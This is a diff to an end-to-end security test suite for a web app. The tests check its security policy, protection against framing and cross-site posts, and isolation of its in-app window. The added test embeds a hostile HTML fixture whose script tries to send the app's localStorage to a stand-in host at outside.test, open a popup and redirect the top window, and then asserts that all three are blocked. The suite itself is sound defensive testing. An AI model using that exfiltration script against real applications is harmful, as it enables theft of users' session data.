@@ -2,7 +2,7 @@
  * The app as another site would meet it: served with its security policy, impossible to frame,
  * and deaf to form posts from pages elsewhere.
  */
-import type { Page } from "playwright-core";
+import type { Page, Route } from "playwright-core";
 import { describe, expect, it } from "vitest";
 import { SAVE_REFUSED_TEXT } from "../app/src/util/feedback/refusedSaves.ts";
 import { useJourney } from "./support/journey.ts";
@@ -11,6 +11,11 @@ const journey = useJourney();
 
 /** An address of another site, answered by the test itself. */
 const OUTSIDE = "http://outside.test";
+
+async function openApp(page: Page, url: string): Promise<void> {
+  await page.goto(`${url}/`);
+  await page.locator(":is(#AuthPanel, #MainCard, #Profile):visible").first().waitFor({ state: "visible" });
+}
 
 describe("the app's security policy", () => {
   it("is sent with the page and its files and written into index.html; the app starts under it", async () => {
@@ -89,11 +94,6 @@ describe("requests from other sites' pages", () => {
 describe("what the phone keeps", () => {
   const SEEDED = { mobile: "9847012345", password: "vostrel123", name: "Asha Nair" };
 
-  async function openApp(page: Page, url: string): Promise<void> {
-    await page.goto(`${url}/`);
-    await page.locator(":is(#AuthPanel, #MainCard, #Profile):visible").first().waitFor({ state: "visible" });
-  }
-
   async function signIn(page: Page): Promise<void> {
     await page.getByRole("tab", { name: "Social/Password" }).click();
     await page.locator("#userNameTextField input").fill(SEEDED.mobile);
@@ -155,4 +155,64 @@ describe("what the phone keeps", () => {
     await expect.poll(() => page.locator("#homeProfileName").textContent()).toBe(SEEDED.name);
     await page.evaluate(() => localStorage.clear());
   });
+});
+
+describe("pages in the app's in-app window", () => {
+  /** What a hostile page tries: send the app's storage out, move the app, open a window. */
+  const ATTACK = `<!doctype html><script>
+    try { new Image().src = "${OUTSIDE}/leak?d=" + encodeURIComponent(JSON.stringify(parent.localStorage)); } catch (e) {}
+    try { window.open("${OUTSIDE}/popup"); } catch (e) {}
+    try { top.location.href = "${OUTSIDE}/moved"; } catch (e) {}
+  </script><p>Sign in</p>`;
+
+  async function openDialogWith(page: Page, url: string, answer: (route: Route) => Promise<void>) {
+    await page.route("**/identity/facebook/dialog/oauth**", answer);
+    await openApp(page, url);
+    if (await page.locator("#MainCard").isVisible()) {
+      await page.locator("#MainCard [data-role='menu']").click();
+      await page.locator("#logoutButton").click();
+    }
+    await page.getByRole("tab", { name: "Social/Password" }).click();
+    const asked = page.waitForRequest((request) => request.url().includes("/identity/facebook/dialog/oauth"));
+    await page.locator("#FBLogInButton").click();
+    await asked;
+  }
+
+  it.each([
+    { case: "of the app's own origin", redirect: false },
+    { case: "of another origin", redirect: true },
+  ])(
+    "a page $case cannot send the app's storage out, move the app or open a window",
+    async ({ redirect }) => {
+      const { page, url, context } = journey();
+      const reached: string[] = [];
+      await page.route(`${OUTSIDE}/**`, (route) => {
+        const path = new URL(route.request().url()).pathname;
+        if (path === "/attack.html") return route.fulfill({ contentType: "text/html", body: ATTACK });
+        reached.push(path);
+        return route.fulfill({ contentType: "text/plain", body: "" });
+      });
+      const popups: string[] = [];
+      context.on("page", (opened) => popups.push(opened.url()));
+      await openApp(page, url);
+      await page.evaluate(() => localStorage.setItem("vostrel-e2e-secret", "session-id-1"));
+      await openDialogWith(page, url, (route) =>
+        redirect
+          ? route.fulfill({ status: 302, headers: { Location: `${OUTSIDE}/attack.html` } })
+          : route.fulfill({ contentType: "text/html", body: ATTACK }),
+      );
+      await page.waitForTimeout(1000);
+      expect(reached).toEqual([]);
+      expect(popups).toEqual([]);
+      expect(page.url()).toBe(`${url}/`);
+      // The app's own policy does not let a page of another site into its window at all.
+      const refused = journey().cspViolations.splice(0);
+      expect(refused.every((v) => v.includes("frame-src refused http://outside.test"))).toBe(true);
+      // (A page refused by the policy fails to load, which closes the window by itself.)
+      if ((await page.locator(".vw-browser-close").count()) > 0)
+        await page.locator(".vw-browser-close").click();
+      await page.unroute("**/identity/facebook/dialog/oauth**");
+      await page.evaluate(() => localStorage.removeItem("vostrel-e2e-secret"));
+    },
+  );
 });
